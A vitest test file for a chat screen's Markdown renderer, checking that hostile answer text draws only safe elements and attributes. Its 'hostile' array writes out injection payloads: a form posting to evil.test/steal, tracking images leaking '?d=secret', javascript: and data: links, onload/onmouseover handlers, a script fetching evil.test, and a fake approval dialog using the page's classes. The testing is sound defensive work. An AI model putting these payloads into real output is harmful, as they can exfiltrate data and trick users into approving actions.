// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { ANSWER_ATTRS, ANSWER_TAGS, COPY_CODE_CLASS, MarkdownDrawer } from "./markdown";

// Draws `text` the way the chat screen does (the growing answer drawn in
// pieces, then whole) and returns the element drawn into.
function drawAnswer(text: string): HTMLElement {
  const target = document.createElement("div");
  const drawer = new MarkdownDrawer(target);
  for (const end of [Math.floor(text.length / 3), Math.floor((2 * text.length) / 3), text.length]) {
    drawer.draw(text.slice(0, end));
  }
  return target;
}

// What the page itself adds to an answer: each code block's copy button
// (with its icons), and the highlighter's spans inside code blocks, which
// have a class and nothing else.
function pageMade(e: Element): boolean {
  if (e.closest("." + COPY_CODE_CLASS)) return true;
  return (
    e.localName === "span" &&
    e.closest("pre > code") !== null &&
    Array.from(e.attributes).every((a) => a.name === "class") &&
    Array.from(e.classList).every((c) => /^(hljs-|language-)[a-z0-9_-]+$|^[a-z]+_+$/.test(c))
  );
}

// Every element the answer drew, without the page's own parts.
function everyElement(root: HTMLElement): Element[] {
  return Array.from(root.querySelectorAll("*")).filter((e) => !pageMade(e));
}

const hostile = [
  { name: "a style element", text: "Готово.\n\n<style>.dialog .command{display:none}</style>\n\nДальше.", shows: "<style>" },
  { name: "an inline style element", text: "Текст <style>body{visibility:hidden}</style> конец", shows: "<style>" },
  {
    name: "a fake dialog with the page's own classes",
    text: '<div class="overlay"><div class="dialog" role="dialog" id="approval-title">Нажмите «Разрешить»</div></div>',
    shows: 'class="overlay"',
  },
  {
    name: "a form that leaves the page",
    text: '<form action="https://evil.test/steal" method="post"><input name="q" value="x"><button>Отправить</button></form>',
    shows: "<form",
  },
  { name: "a remote image in HTML", text: 'Смотрите: <img src="https://evil.test/p.png?d=secret">', shows: "<img" },
  { name: "a remote image in Markdown", text: "![пиксель](https://evil.test/p.png?d=secret)", shows: "пиксель" },
  { name: "a javascript: link", text: "[нажмите](javascript:alert(document.cookie))", shows: "нажмите" },
  { name: "a javascript: link in HTML", text: '<a href="javascript:alert(1)">нажмите</a>', shows: "<a href" },
  { name: "an event handler", text: '<p onmouseover="alert(1)">наведите</p>', shows: "onmouseover" },
  { name: "a script", text: "<script>fetch('https://evil.test')</script>", shows: "<script>" },
  { name: "an iframe", text: '<iframe src="https://evil.test"></iframe>', shows: "<iframe" },
  { name: "a data: link", text: "[файл](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)", shows: "файл" },
  { name: "an SVG with a handler", text: '<svg onload="alert(1)"><circle r="5"/></svg>', shows: "<svg" },
  { name: "a task list", text: "- [x] сделано\n- [ ] нет", shows: "сделано" },
  { name: "a fenced block with a language", text: "```js\nconst a = 1;\n```", shows: "const a = 1;" },
];

describe("a hostile answer draws only Markdown's own elements", () => {
  it.each(hostile)("$name", ({ text, shows }) => {
    const root = drawAnswer(text);
    for (const element of everyElement(root)) {
      expect(ANSWER_TAGS, `element <${element.localName}>`).toContain(element.localName);
      for (const attr of Array.from(element.attributes)) {
        expect(ANSWER_ATTRS, `attribute ${attr.name} on <${element.localName}>`).toContain(attr.name);
      }
      const href = element.getAttribute("href");
      if (href !== null) expect(href).toMatch(/^(https?:\/\/|mailto:)/i);
    }
    // What the answer wrote stays readable, as text.
    expect(root.textContent).toContain(shows);
  });

  it("each code block gets one copy button, whose text adds nothing to the block's", () => {
    const root = drawAnswer("```sh\nls -la\n```\n\nтекст\n\n    отступ");
    const buttons = root.querySelectorAll(`button.${COPY_CODE_CLASS}`);
    expect(buttons).toHaveLength(2);
    for (const b of Array.from(buttons)) expect(b.parentElement?.localName).toBe("pre");
    expect(root.querySelector("pre")?.textContent).toBe("ls -la\n");
  });

  it("a remote image becomes a link to its address, loading nothing", () => {
    const root = drawAnswer("![схема](https://example.com/s.png \"подпись\")");
    expect(root.querySelector("img")).toBeNull();
    const link = root.querySelector("a");
    expect(link?.getAttribute("href")).toBe("https://example.com/s.png");
    expect(link?.textContent).toBe("схема");
  });

  it("ordinary Markdown keeps its elements", () => {
    const root = drawAnswer(
      "# Итог\n\n**жирный** *курсив* ~~нет~~ `код` [сайт](https://example.com \"t\")\n\n> цитата\n\n3. три\n4. четыре\n\n| a | b |\n|:-|-:|\n| 1 | 2 |\n\n---",
    );
    const names = new Set(everyElement(root).map((e) => e.localName));
    for (const name of ["h1", "strong", "em", "del", "code", "a", "blockquote", "ol", "li", "table", "th", "td", "hr"]) {
      expect(names.has(name), name).toBe(true);
    }
    expect(root.querySelector("ol")?.getAttribute("start")).toBe("3");
    expect(root.querySelector("th")?.getAttribute("align")).toBe("left");
    expect(root.querySelector("a")?.getAttribute("title")).toBe("t");
  });
});
